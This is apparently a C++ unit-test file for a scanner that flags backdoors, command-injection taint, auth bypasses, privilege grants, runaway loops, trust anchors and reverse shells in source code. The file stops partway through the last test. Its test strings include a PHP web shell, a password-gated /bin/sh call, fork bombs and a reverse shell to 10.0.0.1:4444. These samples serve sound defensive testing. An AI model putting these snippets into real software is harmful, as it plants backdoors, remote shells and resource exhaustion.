// The source-code rules' edge cases: windows, dispatch tables, taint chains,
// path tests, pin numbers, anchor digests and the bounds on hostile input.
#include "detect/gaps_rules.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <random>
#include <set>

#include "detect/tables/detect_patterns.h"
#include "platform/regex.h"

#include "detect/revshell.h"
#include "detect/secretread.h"
#include "detect/shortcuts.h"
#include "detect/trustanchor.h"
#include "inv/watch.h"
#include "platform/digest.h"

namespace detect {
namespace {

using caps = std::vector<std::string>;

std::string gate(const std::string& literal, const std::string& between) {
  return "void f(char *in) {\n  if (strcmp(in, \"" + literal + "\") == 0) {" + between + " system(shell_path); }\n}\n";
}

TEST(MagicGate, LiteralLengthWindowAndExclusion) {
  EXPECT_TRUE(magicGateCaps("a.c", gate("abc", "")).empty()) << "three characters are no hidden word";
  EXPECT_EQ(magicGateCaps("a.c", gate("opensesame1", "")), caps{"magic-gate"});
  EXPECT_TRUE(magicGateCaps("a.c", gate("opensesame1", std::string(260, ' '))).empty()) << "action past 240 bytes";
  EXPECT_TRUE(magicGateCaps("a.c", gate("opensesame1", " usage();")).empty()) << "option handling is excluded";
  EXPECT_TRUE(magicGateCaps("a.py", gate("opensesame1", "")).empty()) << "native source only";
  EXPECT_EQ(magicGateCaps("A.CPP", gate("opensesame1", "")), caps{"magic-gate"});
}

TEST(MagicGate, ThreeValuesMakeADispatcherTwoDoNot) {
  const std::string two = gate("opensesame1", "") + "int g(char *in) { return strcmp(in, \"status\"); }\n";
  EXPECT_EQ(magicGateCaps("a.c", two), caps{"magic-gate"});
  const std::string three = two + "int h(char *in) { return strcmp(in, \"reload\"); }\n";
  EXPECT_TRUE(magicGateCaps("a.c", three).empty());
}

TEST(MagicGate, ManyConstantsStayCheap) {
  // A generated header of many string constants compiles no pattern per name.
  std::string text;
  for (int i = 0; i < 20000; ++i) text += "#define NAME_" + std::to_string(i) + " \"value-" + std::to_string(i) + "\"\n";
  text += "void f(char *in) { if (!strcmp(in, NAME_19999)) execl(\"/bin/sh\", \"sh\", 0); }\n";
  EXPECT_EQ(magicGateCaps("regs.h", text), caps{"magic-gate"});
}

TEST(InputExec, PathsAndExtensions) {
  const std::string php = "<?php system($_GET['c']);";
  EXPECT_EQ(inputExecCaps("Index.PHP", php), caps{"input-exec"});
  EXPECT_TRUE(inputExecCaps("index.txt", php).empty());
  EXPECT_EQ(inputExecCaps("app.JS", "exec(req.query.c)"), caps{"input-exec"});
  EXPECT_EQ(inputExecCaps("x.pled", "system($ENV{'QUERY_STRING'});"), caps{"input-exec"});
  EXPECT_EQ(inputExecCaps("x.cgi", "my $o = `ls $in{dir}`;"), caps{"input-exec"});
  EXPECT_EQ(inputExecCaps("x.pl", "open(my $fh, \"-|\", $in{cmd});"), caps{"input-exec"});
  EXPECT_TRUE(inputExecCaps("a.py", "eval(int(request.args['n']))").empty()) << "a sanitised argument";
}

TEST(InputExec, TaintTakesOneLinkPerPass) {
  const std::string down = "a = request.args['x']\nb = a\nc = b\neval(c)\n";
  EXPECT_EQ(inputExecCaps("t.py", down), caps{"input-exec"});
  const std::string up = "c = b\nb = a\na = request.args['x']\neval(c)\n";
  EXPECT_TRUE(inputExecCaps("t.py", up).empty());
  EXPECT_EQ(inputExecCaps("t.py", "c = b\nb = a\na = request.args['x']\neval(b)\n"), caps{"input-exec"});
}

// A name takes its taint where it is assigned: in a bundle that reuses a
// name in function after function, input read far away is another value.
TEST(InputExec, TaintReachesOnlyNearbyUses) {
  const std::string filler = "function g(n) {\n  return n + 1;\n}\n";
  std::string far = "function f(e) {\n  const t = req.query.q;\n  return t;\n}\n";
  for (int k = 0; k < 60; ++k) far += filler;
  EXPECT_TRUE(inputExecCaps("bundle.js", far + "function h(t) {\n  exec(t);\n}\n").empty());
  EXPECT_EQ(inputExecCaps("app.js", "const t = req.query.q;\n" + filler + "exec(t);\n"), caps{"input-exec"});
  const std::string py = "cmd = request.args['x']\n" + std::string(1600, '#') + "\nos.system(cmd)\n";
  EXPECT_TRUE(inputExecCaps("t.py", py).empty());
}

// self.path is the request only in a request handler, and a Python name's
// taint ends with the function it was taken in.
TEST(InputExec, HandlersAndFunctionsBoundTheTaint) {
  const struct {
    const char *text;
    bool runs;
  } cases[] = {
      {"class Repo:\n    def run(self, args):\n        cmd = [self.path] + args\n        subprocess.Popen(cmd)\n", false},
      {"class H(BaseHTTPRequestHandler):\n    def do_GET(self):\n        os.system(self.path[1:])\n", true},
      {"def recv(self):\n    data, address = self.sock.recvfrom(1024)\n    host, port = address\n    return data\n\n"
       "def ping(host):\n    subprocess.Popen('ping %s' % host, shell=True)\n",
       false},
      {"def recv(self):\n    data, address = self.sock.recvfrom(1024)\n    host, port = address\n"
       "    subprocess.Popen('ping %s' % host, shell=True)\n",
       true},
      {"cmd = request.args['c']\n\ndef run():\n    os.system(cmd)\n", true},
  };
  for (const auto& c : cases) EXPECT_EQ(!inputExecCaps("x.py", c.text).empty(), c.runs) << c.text;
}

// Outside a request handler its fields give nothing, while every other
// input beside them still does.
TEST(InputExec, HandlerFieldsBesideOtherInput) {
  const struct {
    const char *text;
    bool runs;
  } cases[] = {
      {"p = self.path\nq = request.args['c']\nos.system(q)\n", true},
      {"h = self.headers\ncmd = os.environ['QUERY_STRING']\neval(cmd)\n", true},
      {"f = cgi.FieldStorage()\nself.path = f\nexec(f.getvalue('c'))\n", true},
      {"data = self.sock.recv(1024)\nos.system(data)\n", true},
      {"os.system(self.path.recv(8))\n", true},
      {"eval(self.rfile . recvfrom(8))\n", true},
      {"cmd = self.headers['X']\nos.system(cmd)\n", false},
      {"os.system(self.path)\nexec(self.rfile.read())\n", false},
  };
  for (const auto& c : cases) EXPECT_EQ(!inputExecCaps("x.py", c.text).empty(), c.runs) << c.text;
}

TEST(InputExec, LongArgumentListsAreCutAt400Bytes) {
  const std::string far = "cmd = request.args['x']\neval(" + std::string(380, ' ') + "cmd)\n";
  EXPECT_EQ(inputExecCaps("t.py", far), caps{"input-exec"});
  const std::string tooFar = "cmd = request.args['x']\neval(" + std::string(420, ' ') + "cmd)\n";
  EXPECT_TRUE(inputExecCaps("t.py", tooFar).empty());
}

// While nothing is tainted, the rule passes over an assignment whose whole
// match reads no input: each language's input read in the value (which
// ends the match, after an operator or white space) is read in the whole.
TEST(InputExec, InputInAValueIsInputInItsAssignment) {
  using platform::Regex;
  const std::string py(pat::kInputPy);
  const std::string_view fields = R"re(|\bself\s*\.\s*(?:path|headers|rfile)\b)re";
  ASSERT_TRUE(py.ends_with(fields));
  const std::string texts[] = {std::string(pat::kInputPHP), std::string(pat::kInputPerl), std::string(pat::kInputJS),
                               py, py.substr(0, py.size() - fields.size())};
  std::vector<Regex> inputs;
  for (const auto& p : texts) inputs.emplace_back(p, Regex::Mode::kLatin1);
  const Regex assigns[] = {Regex(pat::kAssign, Regex::Mode::kLatin1), Regex(pat::kListAssign, Regex::Mode::kLatin1)};
  const std::vector<std::string> pieces = {
      "a", "b", "my ", "x", " = ", "=", "= ", ":=", ".=", "=\n", ", ", "(", ")", "[", "]", "{", "}", "'", "\"",
      ".", ";", "\n", " ", "\t", ">", "$", "request.args", "request", ".form", "os.environ['QUERY_STRING']",
      "sys.argv", "input(", "s.recv(9)", "self.path", "self", "$_GET['q']", "$_SERVER['HTTP_X']", "php://input",
      "param(", "xparam(", "->param(", "$in{", "$ENV{QUERY_STRING}", "req.query", "req.body", "process.argv",
      "location.search", "event.body", "getallheaders(", "x" + std::string(300, 'v')};
  std::mt19937 rng(41);
  int read = 0;
  for (int n = 0; n < 20000; ++n) {
    std::string t;
    const int parts = static_cast<int>(rng() % 20);
    for (int k = 0; k < parts; ++k) t += pieces[rng() % pieces.size()];
    for (const Regex& a : assigns)
      for (const auto& m : a.FindAllSubmatch(t))
        for (size_t i = 0; i < inputs.size(); ++i) {
          if (!inputs[i].Match(m[2])) continue;
          ++read;
          ASSERT_TRUE(inputs[i].Match(m[0])) << texts[i] << " on \"" << m[0] << "\"";
        }
  }
  EXPECT_GT(read, 2000);
}

// The rule gathers the tainted names only once a call's arguments read no
// input themselves; on texts of assignments, reads, copies, sanitisers and
// calls thrown together it finds exactly what gathering them first finds.
TEST(InputExec, TaintGatheredOnDemandAsGatheredFirst) {
  using platform::Regex;
  // Outside a request handler self.path is no input.
  const std::string py(pat::kInputPy);
  const std::string_view fields = R"re(|\bself\s*\.\s*(?:path|headers|rfile)\b)re";
  ASSERT_TRUE(py.ends_with(fields));
  const Regex handled(pat::kInputPy, Regex::Mode::kLatin1),
      unhandled(py.substr(0, py.size() - fields.size()), Regex::Mode::kLatin1);
  const Regex* reads = &handled;
  const Regex sanitiser(pat::kSanitiser, Regex::Mode::kLatin1),
      assign(pat::kAssign, Regex::Mode::kLatin1), listAssign(pat::kListAssign, Regex::Mode::kLatin1),
      name(pat::kName, Regex::Mode::kLatin1), copy(pat::kCopy, Regex::Mode::kLatin1),
      reference(pat::kReference, Regex::Mode::kLatin1),
      // The Python calls that run their argument, as the rule spells them.
      sink(R"re((?:^|[^.\w$>:])(?:eval|exec)\s*\(|\b(?:os\.system|os\.popen|commands\.getoutput)\s*\(|\bsubprocess\.(?:run|call|check_call|check_output|Popen)\s*\()re",
           Regex::Mode::kLatin1);
  auto holdsTainted = [&](std::string_view text, const std::set<std::string>& tainted) {
    bool found = false;
    if (!tainted.empty()) reference.ForEachSubmatch(text, [&](const std::vector<std::string_view>& m) {
      std::string_view n = m[1].empty() ? m[2] : m[1];
      found = !n.empty() && tainted.count(std::string(n));
      return !found;
    });
    return found;
  };
  auto eager = [&](std::string_view data) {
    if (!reads->Match(data)) return false;
    std::set<std::string> tainted;
    const auto assigns = assign.FindAllSubmatch(data);
    const auto lists = listAssign.FindAllSubmatch(data);
    for (int pass = 0; pass < 2; ++pass) {
      const size_t before = tainted.size();
      for (const auto& m : assigns) {
        std::string n(m[1]);
        if (tainted.count(n)) continue;
        bool hit = reads->Match(m[2]);
        if (!hit && !tainted.empty()) {
          auto c = copy.FindSubmatch(m[2]);
          hit = !c.empty() && !c[1].empty() && tainted.count(std::string(c[1]));
        }
        if (hit && !sanitiser.Match(m[2])) tainted.insert(n);
      }
      for (const auto& m : lists) {
        if (!reads->Match(m[2]) && !holdsTainted(m[2], tainted)) continue;
        for (const auto& n : name.FindAll(m[1])) tainted.emplace(n);
      }
      if (tainted.size() == before) break;
    }
    bool hit = false;
    sink.ForEach(data, [&](std::string_view m) {
      const size_t s = static_cast<size_t>(m.data() - data.data()), e = s + m.size();
      const size_t open = data.find('(', s);
      if (open == std::string_view::npos || open >= e) return true;
      const size_t end = std::min(data.size(), open + 400);
      std::string_view args = data.substr(open + 1, end - open - 1);
      int depth = 0;
      for (size_t i = open; i < end; ++i) {
        if (data[i] == '(') ++depth;
        if (data[i] == ')' && --depth == 0) {
          args = data.substr(open + 1, i - open - 1);
          break;
        }
      }
      hit = (reads->Match(args) || holdsTainted(args, tainted)) && !sanitiser.Match(args);
      return !hit;
    });
    return hit;
  };
  const std::vector<std::string> pieces = {
      "a", "b", "cmd", "x", " = ", "=", " == ", ", ", "(", ")", "[", "]", "'", "\"", " + ", ".", ";", "\n", " ",
      "request.args['q']", "request.form", "os.environ['QUERY_STRING']", "s.recv(9)", "self.path", "int(",
      "shlex.quote(", "eval(", "exec(", "os.system(", "subprocess.run(", "x.eval(", "a, b = ", "(a, b) = ",
      "cmd = a\n", "b = cmd + x\n", "eval(b)\n", "os.system(cmd)\n", "a = request.args['q']\n", "f\"{a}\""};
  std::mt19937 rng(23);
  for (const bool handler : {true, false}) {
    reads = handler ? &handled : &unhandled;
    int found = 0;
    for (int n = 0; n < 20000; ++n) {
      // Served by a request handler, so self.path is the request, or not.
      std::string t = handler ? "# RequestHandler\n" : "# handler\n";
      const int parts = static_cast<int>(rng() % 24);
      for (int k = 0; k < parts; ++k) t += pieces[rng() % pieces.size()];
      const bool want = eager(t);
      found += want;
      ASSERT_EQ(!inputExecCaps("t.py", t).empty(), want) << t;
    }
    EXPECT_GT(found, 300) << handler;
  }
}

TEST(AuthBypass, SelfComparisonLinesAndGrants) {
  EXPECT_EQ(authBypassCaps("a.c", "if (password == password) ok();"), caps{"auth-bypass"});
  EXPECT_TRUE(authBypassCaps("a.c", "if (count == count) ok();").empty());
  EXPECT_TRUE(authBypassCaps("a.h", "void enable(ID PassID) { substitutePass(PassID, PassID); }").empty());
  EXPECT_EQ(authBypassCaps("a.c", "if (user->password == user->password) ok();"), caps{"auth-bypass"});
  EXPECT_TRUE(authBypassCaps("a.h", "STACK_OF(SRP_user_pwd, SRP_user_pwd, SRP_user_pwd)").empty());
  EXPECT_EQ(authBypassCaps("a.java", "if (passwd.equals(\"Xk2!maint\")) grant();"), caps{"auth-bypass"});
  EXPECT_TRUE(authBypassCaps("a.java", "if (passwd.equals(\"\")) ask();").empty());
  const std::string constGrant = "static const char MASTER[] = \"hunter2\";\n"
                                 "if (strcmp(input, MASTER) == 0) { authenticated = 1; }\n";
  EXPECT_EQ(authBypassCaps("lib/session.c", constGrant), caps{"auth-bypass"});
  EXPECT_TRUE(authBypassCaps("a.py", "if password == 'x1': pass").empty());
}

// The rule skips a text where no operand before a comparison names a
// credential: on texts of comparisons thrown together it finds exactly the
// self-comparisons the patterns find (with no quotes and no grants, that is
// all the rule can find on a path that is no login code's).
TEST(AuthBypass, SelfComparisonsAsThePatternsFindThem) {
  const platform::Regex self(pat::kSelfCompare, platform::Regex::Mode::kLatin1);
  const platform::Regex operand(pat::kOperand, platform::Regex::Mode::kLatin1);
  const std::vector<std::string> pieces = {
      "password", "PassWord", "pwd",  "user->pass", "auth", "Auth", "pin", "api_key", "ApIkEy", "otp", "hmac",
      "Signature", "token", "secret", "credential", "x",  "a.b",  "->",  ".", "_", "$", ">", "-", " ", "\n",
      "\t", "==", "===", "!=", "!==", ".equals(", ". equals (", "equals", "(", ")", "&", "|", ";", ",", "=", "!",
      " token == token)", "(pin!=pin;", " x == x;", "(s.apiKey.equals(s.apiKey)", "(user->pass !== user->pass,"};
  std::mt19937 rng(17);
  int found = 0;
  for (int n = 0; n < 20000; ++n) {
    std::string t;
    const int parts = static_cast<int>(rng() % 16);
    for (int k = 0; k < parts; ++k) t += pieces[rng() % pieces.size()];
    bool want = false;
    self.ForEachSubmatch(t, [&](const std::vector<std::string_view>& m) {
      want = m[1] == m[3] && operand.Match(m[1]);
      return !want;
    });
    found += want;
    ASSERT_EQ(!authBypassCaps("x.c", t).empty(), want) << t;
  }
  EXPECT_GT(found, 100);
}

TEST(PrivAssign, AssignmentNotComparison) {
  EXPECT_EQ(privAssignCaps("t.cs", "user.IsAdmin = true;"), caps{"priv-assign"});
  EXPECT_EQ(privAssignCaps("k.c", "cred->euid = 0;"), caps{"priv-assign"});
  EXPECT_EQ(privAssignCaps("k.c", "new->cap_effective = CAP_FULL_SET;"), caps{"priv-assign"});
  for (const char* line : {"if (user.IsAdmin == true)", "if (cred->euid != 0)", "x.isAdmin |= 1;",
                           "user.IsAdmin = dto.IsAdmin;", "cred->euid = geteuid();", "a.uid==0"})
    EXPECT_TRUE(privAssignCaps("k.c", line).empty()) << line;
  // Only a line's first field is read; a later line is read afresh.
  EXPECT_TRUE(privAssignCaps("k.c", "if (a.uid == 0) b.uid = 0;").empty());
  EXPECT_EQ(privAssignCaps("k.c", "if (a.uid == 0)\n  b.uid = 0;"), caps{"priv-assign"});
  EXPECT_EQ(privAssignCaps("k.c", "x.uid==0\r\n\n\ny->suid = 0"), caps{"priv-assign"});
}

// Loops with no way out by their condition, in each language's form: the
// body decides (a way out or a wait makes a service loop), and a loop in
// prose is a mention.
TEST(RunawayLoop, BodiesThatNeverLeave) {
  struct loopCase {
    const char *path, *text;
    bool runaway;
  };
  const loopCase cases[] = {
      {"a.js", "for (let i = 666; i < Infinity; i++) {\n  if (i % 333) { x(); }\n  console.log(s);\n}\n", true},
      {"a.js", "while (true) {\n  Math.random();\n}\n", true},
      {"a.js", "while (1) switch (c.next) {\n case 0: return 1;\n}\n", false},
      {"a.js", "for (;;) {\n  const c = s.read();\n  if (c === null) break;\n}\n", false},
      {"a.js", "// like `for (;;) {}` above\n", false},
      {"a.c", "int main(void)\n{\n\tfor (;;)\n\t\tfork();\n}\n", true},
      {"a.go", "func burn() {\n\tfor {\n\t}\n}\n", true},
      {"a.go", "for {\n\tc, err := l.Accept()\n\tif err != nil {\n\t\treturn err\n\t}\n}\n", false},
      {"ChangeLog", "for {CEIL,FLOOR}_DIV_EXPR with VECTOR_TYPE.\n", false},
      {"a.sh", "for ((;;)); do\n  : > /dev/null\ndone\n", true},
      {"a.sh", "for ((i=0; ; i++)); do\n  mkdir \"d$i\"\ndone\n", true},
      {"a.sh", "for ((i=0; i<3; i++)); do\n  mkdir \"d$i\"\ndone\n", false},
      {"a.go", "for i := 0; ; i++ {\n\tgo spin(i)\n}\n", true},
      {"a.go", "for i := 0; ; i++ {\n\tif i > n {\n\t\tbreak\n\t}\n}\n", false},
      {"a.go", "for i := 0; i < n; i++ {\n\tgo spin(i)\n}\n", false},
      {"a.sh", "while true; do\n  pg_isready && break\n  sleep 1\ndone\n", false},
      // The way out after a loop inside the loop is still the loop's own.
      {"a.sh", "while true; do\n  for f in *; do\n    echo \"$f\"\n  done\n  [ -n \"$x\" ] && break\ndone\n", false},
      {"a.sh", "while true; do\n  for f in *; do\n    echo \"$f\"\n  done\ndone\n", true},
      {"a.py", "import os\nwhile True:\n    os.fork()\n", true},
      {"a.py", "while True:\n    item = q.get()\n    item()\n", false},
      {"a.py", "try:\n    while 1:\n        loc = parse(loc)\nexcept ParseError:\n    pass\n", false},
      {"a.py", "code = '''\nwhile True:\n    pass\n'''\n", false},
      {"README.md", "    while (true) {}\n", false},
      {"api/vm.json", "{\"desc\": \"<pre><code>while (true) {}\\n</code></pre>\"}\n", false},
      // A do-while loop is judged by the block before its "while".
      {"a.js", "do {\n  const n = read(fd, buf);\n  if (!n) break;\n} while (true);\n", false},
      {"a.min.js", "do{let e=this[v](),i=r(e);if(!this[k](i,e))break}while(!0);this[j]=!1", false},
      {"a.js", "do {\n  spin();\n} while (true);\n", true},
      {"a.c", "if (x) {\n  y();\n} while (1) fork();\n", true},
      // A do whose statement is a try: the way out is in the try block.
      {"a.js", "do\n  try {\n    workLoop();\n    break;\n  } catch (e) {\n    handle(root, e);\n  }\nwhile (1);\n", false},
      {"a.js", "do try{spin()}catch{log()}finally{n++}while(1);", true},
      // A brace in a string is no block's end.
      {"a.js", "while (true) {\n  if (this.match('}')) {\n    break;\n  }\n  push(item());\n}\n", false},
      {"a.js", "while (true) {\n  s += \"}\";\n  grow(s);\n}\n", true},
      // A condition with another branch is not a plain call.
      {"a.js", "for(;;)if(t.type===1)t=t.argument,s.push(\"x\");else break;", false},
      {"a.js", "while(true){\nvar rval=seq.next();\nif(pred(rval)){\nlog(rval);\n}\n}\n", false},
      // A loop that waits for the user or hands control away.
      {"git-add--interactive", "while (1) {\n\tmy ($it) = list_and_choose({ PROMPT => 'What now' }, @cmd);\n}\n", false},
      {"a.py", "while True:\n    chars = self.get_next_char()\n    for c in chars:\n        self.handle(c)\n", false},
      {"a.py", "while True:\n    self.parent.switch(value)\n", false},
      // A try block or an expected exception around it, however deep.
      {"a.py", "try:\n    if x:\n        pass\n    else:\n        while True:\n            row = self._line()\nexcept E:\n    pass\n",
       false},
      {"a.py", "with pytest.raises(ProtocolError):\n    while True:\n        c.receive(b'a')\n", false},
      {"a.py", "def f():\n    try:\n        g()\n    except E:\n        pass\n    while True:\n        os.fork()\n", true},
      // A test drives endless loops on purpose.
      {"numba/tests/test_typeinfer.py", "while True:\n    a = b, c\n", false},
      {"pkg/test_loop.py", "while True:\n    a = b, c\n", false},
      {"pkg/parser.spec.ts", "while (true) {\n  spin();\n}\n", false},
      {"pkg/latest.py", "while True:\n    a = b, c\n", true},
  };
  for (const auto& c : cases) {
    auto got = runawayLoopCaps(c.path, c.text);
    EXPECT_EQ(!got.empty(), c.runaway) << c.path << ": " << c.text;
  }
}

TEST(RunawayLoop, HeadFarIntoItsLine) {
  // The loop patterns read a head's line from its start when that lies at
  // most 200 bytes back, else from the head itself: a loop that starts a
  // line only in the second reading is found only there.
  for (const std::string before : {"", "import os\n"}) {
    for (size_t k = 195; k <= 205; ++k) {
      const std::string text = before + std::string(k, 'x') + " while True:\n    os.fork()\n";
      const bool far = k + 1 > 200;
      EXPECT_EQ(runawayLoopCaps("a.py", text), far ? caps{"runaway-loop"} : caps{}) << before.size() << " + " << k;
    }
  }
}

TEST(RunawayLoop, StartAndBound) {
  EXPECT_EQ(runawayLoopCaps("for (let i = 0; ; i++) {}"), caps{"runaway-loop"});
  EXPECT_EQ(runawayLoopCaps("x; for\t\r\n(i = 0; ; i++);"), caps{"runaway-loop"}) << "blanks before the parenthesis";
  EXPECT_TRUE(runawayLoopCaps("for x in range(9): pass").empty());
  EXPECT_TRUE(runawayLoopCaps("for (let i = 1000000000000000; ; i++) {}").empty()) << "starts at 1e15";
  EXPECT_EQ(runawayLoopCaps("for (i = 5; i < 2e15; i++)"), caps{"runaway-loop"});
  EXPECT_EQ(runawayLoopCaps("for (i = 1e15; i < 1.5e15; i++)"), caps{"runaway-loop"}) << "the start reads as 1";
  EXPECT_TRUE(runawayLoopCaps("for (i = 999999999999999; i < 1999999999999998; i++)").empty());
  EXPECT_TRUE(runawayLoopCaps("for (;;) { if (done) break; }").empty());
  EXPECT_EQ(runawayLoopCaps("for (i = 99999999999999999999; ; i++) {}"), caps{"runaway-loop"}) << "too big: start 0";
  EXPECT_EQ(runawayLoopCaps("for (var i = 0; ; i++) grow(i);"), caps{"runaway-loop"});
  EXPECT_TRUE(runawayLoopCaps("for (unsigned i = 0;; ++i) { if (i == n) break; }").empty()) << "a way out";
  EXPECT_TRUE(runawayLoopCaps("for (i = 0; ; i++) if (done(i)) break;").empty());
  // The least bounds, in each way a bound is written, and those just below.
  const struct {
    const char* text;
    bool runaway;
  } bounds[] = {
      {"for (i = 0; i < 1000000000000000; i++) {}", true},
      {"for (i = 0; i < 0001000000000000000; i++) {}", true},
      {"for (i = 0; i < 999999999999999.9; i++) {}", false},
      {"for (i = 0; i < 1E15; i++) {}", true},
      {"for (i = 0; i <= 1e+15) {}", true},
      {"for (i = 0; i < 0.1e16; i++) {}", true},
      {"for (i = 0; i < 9.9e14; i++) {}", false},
      {"for i in range(1000000000000000):\n    grow(i)\n", true},
      {"for i in range(int(1e15)):\n    grow(i)\n", true},
      {"for i in range(100000000000000):\n    grow(i)\n", false},
      {"for i := 0; i < 1e16; i++ {\n\tgrow(i)\n}\n", true},
      {"for i := 0; i < 1000000000000000; i++ {\n\tgrow(i)\n}\n", true},
  };
  for (const auto& b : bounds)
    EXPECT_EQ(runawayLoopCaps(b.text) == caps{"runaway-loop"}, b.runaway) << b.text;
}

// A "for" before neither "(" nor "{" is a head only where its line holds an
// empty condition or an endless bound: each way of writing one, and prose
// that comes close.
TEST(RunawayLoop, ForWithoutParenthesis) {
  const struct {
    const char* text;
    bool runaway;
  } cases[] = {
      {"for i in range(sys.maxsize):\n    grow(i)\n", true},
      {"for i in itertools.count():\n    grow(i)\n", true},
      {"for i in count(5):\n    grow(i)\n", true},
      {"for i in range(10**18):\n    grow(i)\n", true},
      {"for i in range(2 ** 64):\n    grow(i)\n", true},
      {"for x in iter(int, 1):\n    grow(x)\n", true},
      {"\tfor i := 0; i < math.MaxInt64; i++ {\n\t\tgrow(i)\n\t}\n", true},
      {"for i := 0; i < math.MaxUint64; i++ {\n\tgrow(i)\n}\n", true},
      {"for  \t i := 0;\t; i++ {\n\tgrow(i)\n}\n", true},
      {"for i := 0; i < 1e18; i++ {\n\tgrow(i)\n}\n", true},
      {"for i in range(1000000000000000000):\n    grow(i)\n", true},
      {"for i in range(10**9):\n    grow(i)\n", false},
      {"for i in range(size):\n    grow(i)\n", false},
      {"for more on sys.maxsize, see below\n", false},
      {"for the count() of 10**18 items; see\n", false},
      {"for i in\nrange(sys.maxsize):\n    grow(i)\n", false},
      {"for example (see 2 ** 64)\n", false},
      {"for i in range(int(1e18)):\n    grow(i)\n", true},
      {"for i in range(int(1E+18)):\n    grow(i)\n", true},
      {"for _ in iter(int, 1):\n    grow()\n", true},
      {"for i in range(100000000000000000):\n    grow(i)\n", true},
      {"for\ti in range(2**64):\n    grow(i)\n", true},
      {"for i in range(int(1.5e16)):\n    grow(i)\n", true},
      {"for (see page 12) and 1 e 18\n", false},
  };
  for (const auto& c : cases)
    EXPECT_EQ(runawayLoopCaps(c.text) == caps{"runaway-loop"}, c.runaway) << c.text;
}

// A loop word is a head only at a word's start, wherever it falls among
// the places the search tests together (32 or sixteen at a time) and in
// the bytes left after them.
TEST(RunawayLoop, HeadsOnlyAtWordStarts) {
  const char* loops[] = {"while (true) { spin(); }", "for (;;) { spin(); }", "until false; do spin; done"};
  const char* before[] = {"", " ", "\n", "(", "$", "\xE9", "x", "_", "9", "Z"};
  for (bool wide : {true, false}) {
    shortcut::UseWideSearches(wide);
    for (const char* loop : loops)
      for (const char* b : before)
        for (size_t pad = 0; pad <= 72; ++pad)
          for (size_t tail : {0, 3, 40}) {
            const std::string text = std::string(pad, '.') + b + loop + std::string(tail, '.');
            const bool named = std::string_view(b).find_first_of("x_9Z") != std::string_view::npos;
            ASSERT_EQ(runawayLoopCaps(text) == caps{"runaway-loop"}, !named) << text << (wide ? " wide" : " narrow");
          }
    // "loop" heads a loop only at its line's start.
    for (size_t pad = 0; pad <= 72; ++pad)
      for (size_t tail : {0, 3, 40}) {
        const std::string text = std::string(pad, '.') + "\nloop {\n  spin();\n}\n" + std::string(tail, '.');
        ASSERT_EQ(runawayLoopCaps(text), caps{"runaway-loop"}) << text << (wide ? " wide" : " narrow");
        ASSERT_EQ(runawayLoopCaps(std::string(pad, '.') + "\nxloop {\n  spin();\n}\n"), caps{}) << pad;
      }
  }
  shortcut::UseWideSearches(true);
}

TEST(ToolchainPin, FilesAndNumbers) {
  struct {
    const char* path;
    const char* data;
    caps want;
  } cases[] = {
      {"app/.nvmrc", "v20.11.1\n", {"toolchain-pin:.nvmrc/20011"}},
      {".nvmrc", "lts/iron\n", {}},
      {"Dockerfile", "FROM node:18.19-alpine\n", {"toolchain-pin:dockerfile/18019"}},
      {"x\\dockerfile", "FROM golang:1.22 AS b\n", {"toolchain-pin:dockerfile/1022"}},
      {".python-version", "3.12.1", {"toolchain-pin:.python-version/3012"}},
      {"runtime.txt", "python-3.11.4", {"toolchain-pin:runtime.txt/3011"}},
      {".nvmrc", "9223372036854775807.1", {}},
      {".nvmrc", "9223372036854775.1", {"toolchain-pin:.nvmrc/9223372036854775001"}},
      {".nvmrc", "9223372036854776.1", {}},
      {".nvmrc", "99999999999999999999.1", {}},
      {"notes.txt", "1.2", {}},
  };
  for (const auto& c : cases) EXPECT_EQ(toolchainPinCap(c.path, c.data), c.want) << c.path << " " << c.data;
}

TEST(TrustAnchors, DigestsKindsAndExemptions) {
  const std::string body = "MIIBszCCAVmgAwIBAgIUQ2VydGlmaWNhdGUgYm9keSBmb3IgdGVzdHM=";
  auto pem = [&](const std::string& b) { return "-----BEGIN CERTIFICATE-----\n" + b + "\n-----END CERTIFICATE-----\n"; };
  const std::string want = "trust-anchor:pem/certificate=" + digest(body);
  EXPECT_EQ(trustAnchors("ca.pem", pem(body)), caps{want});
  EXPECT_EQ(trustAnchors("ca.pem", pem(body.substr(0, 20) + "\n  " + body.substr(20))), caps{want}) << "rewrapped";
  const std::string later = "MIIBszCCAVmgAwIBAgIUQW5vdGhlciBjZXJ0aWZpY2F0ZSBib2R5IGhlcmU=";
  EXPECT_EQ(trustAnchors("ca.pem", pem(body) + pem(later)), caps{"trust-anchor:pem/certificate=" + digest(later)});
  EXPECT_TRUE(trustAnchors("pkg/test/ca.pem", pem(body)).empty());
  EXPECT_TRUE(trustAnchors("x/ca-bundle.pem", pem(body)).empty());
  EXPECT_TRUE(trustAnchors("a/vendor/b.pem", pem(body)).empty());
  EXPECT_EQ(trustAnchors("test/ca.pem", pem(body)), caps{want}) << "a test folder at the top is not exempt";
  const std::string pins = "pin-sha256=\"" + std::string(43, 'A') + "=\"; pin-sha256=\"" + std::string(43, 'B') + "=\"";
  EXPECT_EQ(trustAnchors("h.conf", pins), caps{"trust-anchor:pin=" + digest(std::string(43, 'B') + "=")});
  const std::string hex(64, 'A');
  auto got = trustAnchors("verify.go", "// trusted root\nconst buildKeyHex = \"" + hex + "\"");
  EXPECT_NE(std::find(got.begin(), got.end(), "trust-anchor:hex/buildKeyHex=" + digest(std::string(64, 'a'))), got.end());
  EXPECT_TRUE(trustAnchors("plain.go", "const buildKeyHex = \"" + hex + "\"").empty()) << "no trust context";
}

TEST(TrustAnchors, SplitAndDigest) {
  auto p = splitAnchor("trust-anchor:pem/a=b=0123456789abcdef");
  EXPECT_TRUE(p.ok);
  EXPECT_EQ(p.kind, "pem/a=b");
  EXPECT_EQ(p.digest, "0123456789abcdef");
  EXPECT_FALSE(splitAnchor("trust-anchor:nothing").ok);
  EXPECT_FALSE(splitAnchor("toolchain-pin:x/1").ok);
  EXPECT_EQ(digest("abc"), platform::Sha256Hex("abc").substr(0, 16));
}

TEST(RevShell, CompanionsMustShareTheWindow) {
  const std::string anchor = "s.connect((\"10.0.0.1\", 4444))\n";
  const std::string near = anchor + std::string(100, '#') + "\nos.dup2(s.fileno(), 0)\n" + "pty.spawn(\"/bin/sh\")\n";
  EXPECT_EQ(revShellCaps("r.py", near), caps{"network-shell"});
  const std::string far = anchor + std::string(100, '#') + "\nos.dup2(s.fileno(), 0)\n" + std::string(350, '#') +
                          "\npty.spawn(\"/bin/sh\")\n";
  EXPECT_TRUE(revShellCaps("r.py", far).empty());
